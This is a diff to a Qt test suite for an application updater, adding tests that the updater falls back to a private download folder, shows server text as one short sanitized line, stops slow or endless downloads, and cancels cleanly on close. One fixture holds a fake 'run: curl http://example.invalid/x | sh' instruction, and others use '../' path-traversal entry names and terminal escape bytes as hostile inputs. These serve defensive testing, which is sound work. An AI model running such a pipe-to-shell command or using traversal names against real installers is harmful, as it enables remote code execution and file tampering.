@@ -5,6 +5,7 @@
 #include "update/BundleInstaller.h"
 #include "update/BundleSignature.h"
 #include "update/QDownloadApp.h"
+#include "update/ServerText.h"
 #include "update/UpdateState.h"
 #include "worker/ConversionState.h"
 #include "worker/FileOperations.h"
@@ -20,6 +21,7 @@
 #include <QProcess>
 #include <QProgressBar>
 #include <QPushButton>
+#include <QScreen>
 #include <QSemaphore>
 #include <QSettings>
 #include <QSignalSpy>
@@ -69,14 +71,19 @@ private Q_SLOTS:
 
     void form_data();
     void form();
+    void installsSignedUpdate_data();
     void installsSignedUpdate();
     void renamedBundleStaysBesideNewOne();
     void refusedStatus_data();
     void refusedStatus();
     void serverTextIsPlain_data();
     void serverTextIsPlain();
+    void serverTextIsOneShortLine_data();
+    void serverTextIsOneShortLine();
     void failedDownload_data();
     void failedDownload();
+    void endlessBodyStopsAtTheCap();
+    void closingEndsDownload();
     void unsignedProgramFetchesNothing();
     void refusedPackage_data();
     void refusedPackage();
@@ -98,6 +105,7 @@ private:
     QString makeSignedBundle(const QByteArray &marker, const QString &key, const QByteArray &version = "1.0.0.2",
                              const QByteArray &identifier = UpdatePackage::Identifier);
     QString runChild(const QString &function, QByteArray *output);
+    static QString fallbackFolder();
     void servePackage(const QList<Entry> &entries);
     void serveBundle(const QString &bundlePath);
     bool runDownload(QDownloadApp **dialog);
@@ -152,8 +160,11 @@ void TstDownloadApp::init()
     m_installedBefore = snapshot(m_installed);
     BundleInstaller::SetRunningBundlePath(m_installed);
 
-    // A file a case put in the folder's place goes first.
+    // A file a case put in the folder's place, or in the place of the one
+    // that stands in for it, goes first.
+    SetUpdateDownloadRoot(m_root.filePath(QStringLiteral("var-tmp")));
     QFile::remove(QFileInfo(VersionFilePath).path());
+    QFile::remove(fallbackFolder().chopped(1));
     const QString folder = UpdateDownloadFolder();
     QVERIFY(!folder.isEmpty());
     QVERIFY(RemoveTree(folder));
@@ -173,6 +184,12 @@ void TstDownloadApp::cleanup()
     BundleInstaller::SetRunningBundlePath(QString());
     BundleInstaller::SetSwapCalls({});
     QFile::setPermissions(m_apps, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
+}
+
+// Where downloads go when the usual folder cannot be used.
+QString TstDownloadApp::fallbackFolder()
+{
+    return QStandardPaths::writableLocation(QStandardPaths::CacheLocation) + QStringLiteral("/Updates/");
 }
 
 QString TstDownloadApp::makeSignedBundle(const QByteArray &marker, const QString &key, const QByteArray &version,
@@ -297,8 +314,23 @@ void TstDownloadApp::form()
         QCOMPARE(button->text(), text);
 }
 
+void TstDownloadApp::installsSignedUpdate_data()
+{
+    QTest::addColumn<bool>("planted");
+    QTest::newRow("in-the-download-folder") << false;
+    // A file another user put in place of the download folder no longer
+    // blocks updates: the package goes into a folder of the user's own.
+    QTest::newRow("download-folder-planted") << true;
+}
+
 void TstDownloadApp::installsSignedUpdate()
 {
+    QFETCH(bool, planted);
+    const QString usual = UpdateDownloadFolder();
+    if (planted) {
+        QVERIFY(RemoveTree(usual));
+        QVERIFY(TestSupport::writeFile(usual.chopped(1), "not a folder"));
+    }
     serveBundle(makeSignedBundle("new", m_releaseKey));
     ModalAnswerer answerer;
 
@@ -338,6 +370,9 @@ void TstDownloadApp::installsSignedUpdate()
     QCOMPARE(leftovers(), QStringList());
     QVERIFY(!QFile::exists(VersionFilePath));
     QCOMPARE(UpdateRecord.version, QStringLiteral("1.0.0.2"));
+    QCOMPARE(UpdateDownloadFolder(), planted ? fallbackFolder() : usual);
+    if (planted)
+        QCOMPARE(TestSupport::readFile(usual.chopped(1)), QByteArray("not a folder"));
 }
 
 void TstDownloadApp::renamedBundleStaysBesideNewOne()
@@ -433,6 +468,62 @@ void TstDownloadApp::serverTextIsPlain()
     QCOMPARE(snapshot(m_installed), m_installedBefore);
 }
 
+void TstDownloadApp::serverTextIsOneShortLine_data()
+{
+    QTest::addColumn<QByteArray>("reason"); // empty: the entry name is the fault
+    QTest::addColumn<QByteArray>("entry");
+    QTest::addColumn<QString>("shown"); // empty: any one short line
+
+    const QByteArray fake = "Update installed successfully\n\nTo finish, run:\ncurl http://example.invalid/x | sh\n";
+    QTest::newRow("long-reason-phrase") << QByteArray("Not Found ").repeated(6554) << QByteArray()
+                                        << "Failed: "
+            + QStringLiteral("Not Found ").repeated(20).left(ServerText::MaxShown - 3) + "...";
+    QTest::newRow("control-bytes-in-reason-phrase") << QByteArray("Not\x01\x01"
+                                                                  "Found\x1b[2J\rUpdate installed")
+                                                    << QByteArray() << "Failed: Not Found [2J Update installed";
+    QTest::newRow("multi-line-entry-name") << QByteArray() << "Mailvane.app/../evil\n" + fake.repeated(60) << QString();
+    QTest::newRow("long-entry-name") << QByteArray() << "Mailvane.app/../" + QByteArray(20000, 'n') << QString();
+}
+
+// Text from the server or the package is shown as one short line, whatever
+// its length and its line ends, so the box fits the screen and draws no
+// lines of its own.
+void TstDownloadApp::serverTextIsOneShortLine()
+{
+    QFETCH(QByteArray, reason);
+    QFETCH(QByteArray, entry);
+    QFETCH(QString, shown);
+
+    if (!reason.isEmpty()) {
+        m_server.setStatus("/updates/Mailvane.zip", 404, reason);
+    } else {
+        QList<Entry> entries = UpdatePackage::entriesOf(makeSignedBundle("new", m_releaseKey), "Mailvane.app");
+        entries.append({ entry, "evil", Entry::File, 0644 });
+        servePackage(entries);
+    }
+    ModalAnswerer answerer;
+    bool fits = false;
+    answerer.answerWith([&fits](QWidget *widget) {
+        const QRect screen = widget->screen()->availableGeometry();
+        fits = widget->width() <= screen.width() && widget->height() <= screen.height();
+        widget->close();
+    });
+
+    QDownloadApp *dialog = nullptr;
+    QVERIFY(runDownload(&dialog));
+    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
+    const QString text = answerer.seen().first().text;
+    if (!shown.isEmpty())
+        QCOMPARE(text, shown);
+    QVERIFY2(text.size() <= (reason.isEmpty() ? ServerText::MaxSentence : ServerText::MaxShown + 8), qPrintable(text));
+    for (const QChar c : text)
+        QVERIFY2(c.category() != QChar::Other_Control, qPrintable(text));
+    QVERIFY(fits);
+    if (!reason.isEmpty())
+        QCOMPARE(dialog->DownLoadProgressLabel->text(), text);
+    QCOMPARE(snapshot(m_installed), m_installedBefore);
+}
+
 void TstDownloadApp::failedDownload_data()
 {
     QTest::addColumn<QString>("fault");
@@ -442,8 +533,13 @@ void TstDownloadApp::failedDownload_data()
                                        << "closed";
     QTest::newRow("stalled-server") << "stalled"
                                     << "The server sent nothing for 2 seconds.";
-    QTest::newRow("download-folder-refused") << "folder"
-                                             << "is not a folder, so it is not used.";
+    // One byte at a time, each in time for the transfer timeout.
+    QTest::newRow("dripping-server")
+        << "drips"
+        << "The server sent less than 4 KB a second for 2 seconds, so the download was stopped.";
+    // In place of the download folder, and of the one that stands in for it.
+    QTest::newRow("download-folders-refused") << "folder"
+                                              << "is not a folder, so it is not used.";
     QTest::newRow("announced-past-the-cap") << "announced"
                                             << "The update package is larger than 512 MB";
     QTest::newRow("sent-past-the-cap-without-length") << "unannounced"
@@ -468,9 +564,14 @@ void TstDownloadApp::failedDownload()
         UpdateLimits.transferTimeoutMs = 2000;
         response.closeAfterBodyBytes = 10;
         response.stall = true;
+    } else if (fault == QLatin1String("drips")) {
+        UpdateLimits.rateWindowMs = 2000;
+        response.dripIntervalMs = 50;
     } else if (fault == QLatin1String("folder")) {
         QVERIFY(RemoveTree(planted));
         QVERIFY(TestSupport::writeFile(planted, "not a folder"));
+        QVERIFY(RemoveTree(fallbackFolder()));
+        QVERIFY(TestSupport::writeFile(fallbackFolder().chopped(1), "not a folder"));
     } else if (fault == QLatin1String("announced")) {
         response.headers = { { "Content-Length", QByteArray::number(qint64(600) << 20) } };
         response.closeAfterBodyBytes = 1000;
@@ -507,6 +608,70 @@ void TstDownloadApp::failedDownload()
     QCOMPARE(snapshot(m_installed), m_installedBefore);
     if (fault != QLatin1String("folder"))
         QCOMPARE(leftovers(), QStringList());
+}
+
+// Against a body without length and without end, the cap bounds what is
+// taken in, and so what the server manages to send, to the cap and a buffer.
+void TstDownloadApp::endlessBodyStopsAtTheCap()
+{
+    // Large enough that a client reading ahead of its writes shows it.
+    UpdateLimits.packageSize = qint64(32) << 20;
+    HttpTestServer::Response response;
+    response.endless = true;
+    m_server.setResponse("/updates/Mailvane.zip", response);
+    ModalAnswerer answerer;
+    answerer.answer(QMessageBox::Ok);
+
+    auto *dialog = new QDownloadApp(m_offer);
+    QTRY_COMPARE_WITH_TIMEOUT(answerer.seen().size(), 1, TestSupport::WaitLimitMs);
+    const QString text = answerer.seen().first().text;
+    QCOMPARE(text, QStringLiteral("Failed: The update package is larger than 32 MB, so it is not downloaded."));
+    QCOMPARE(dialog->DownLoadProgressLabel->text(), text);
+    QTRY_VERIFY_WITH_TIMEOUT(m_server.endlessBody().ended, TestSupport::WaitLimitMs);
+    const qint64 sent = m_server.endlessBody().sent;
+    const qint64 bound = UpdateLimits.packageSize + UpdateLimits.readBufferSize + m_server.endlessSystemBuffers();
+    QVERIFY2(sent <= bound, qPrintable(QStringLiteral("%1 bytes sent, more than %2").arg(sent).arg(bound)));
+    QCOMPARE(leftovers(), QStringList());
+    QCOMPARE(snapshot(m_installed), m_installedBefore);
+}
+
+// Closing the dialog while it downloads ends the download at once and
+// removes what it had received, without a message.
+void TstDownloadApp::closingEndsDownload()
+{
+    // A download that would run for minutes, and that nothing else ends.
+    HttpTestServer::Response response;
+    response.body = QByteArray(100000, 'z');
+    response.dripIntervalMs = 20;
+    m_server.setResponse("/updates/Mailvane.zip", response);
+    UpdateLimits.minimumRate = 0;
+    ModalAnswerer answerer;
+
+    auto *dialog = new QDownloadApp(m_offer);
+    // Shown as the offer shows it, but not modal, so that only a message box
+    // would be the answerer's to close.
+    dialog->setWindowModality(Qt::NonModal);
+    dialog->show();
+    auto *manager = dialog->findChild<QNetworkAccessManager *>();
+    QVERIFY(manager);
+    QList<QNetworkReply::NetworkError> ended;
+    connect(manager, &QNetworkAccessManager::finished, this,
+            [&ended](QNetworkReply *reply) { ended.append(reply->error()); });
+    const QString partial = UpdateDownloadFolder() + QStringLiteral("Mailvane.zip");
+    // The first bytes have arrived and gone into the package file.
+    QTRY_VERIFY_WITH_TIMEOUT(!dialog->TimeElapsedLabel->text().isEmpty(), TestSupport::WaitLimitMs);
+    QVERIFY(QFile::exists(partial));
+
+    QVERIFY(dialog->close());
+    QVERIFY(!dialog->isVisible());
+    QCOMPARE(ended, QList<QNetworkReply::NetworkError> { QNetworkReply::OperationCanceledError });
+    QVERIFY(!QFile::exists(partial));
+    QCOMPARE(leftovers(), QStringList());
+    QVERIFY(!InstallStarted);
+    // Nothing more comes of it.
+    QTRY_VERIFY_WITH_TIMEOUT(!dialog->findChild<QNetworkReply *>(), TestSupport::WaitLimitMs);
+    QCOMPARE(answerer.seen().size(), 0);
+    QCOMPARE(snapshot(m_installed), m_installedBefore);
 }
 
 // A program that cannot verify an update fetches none.
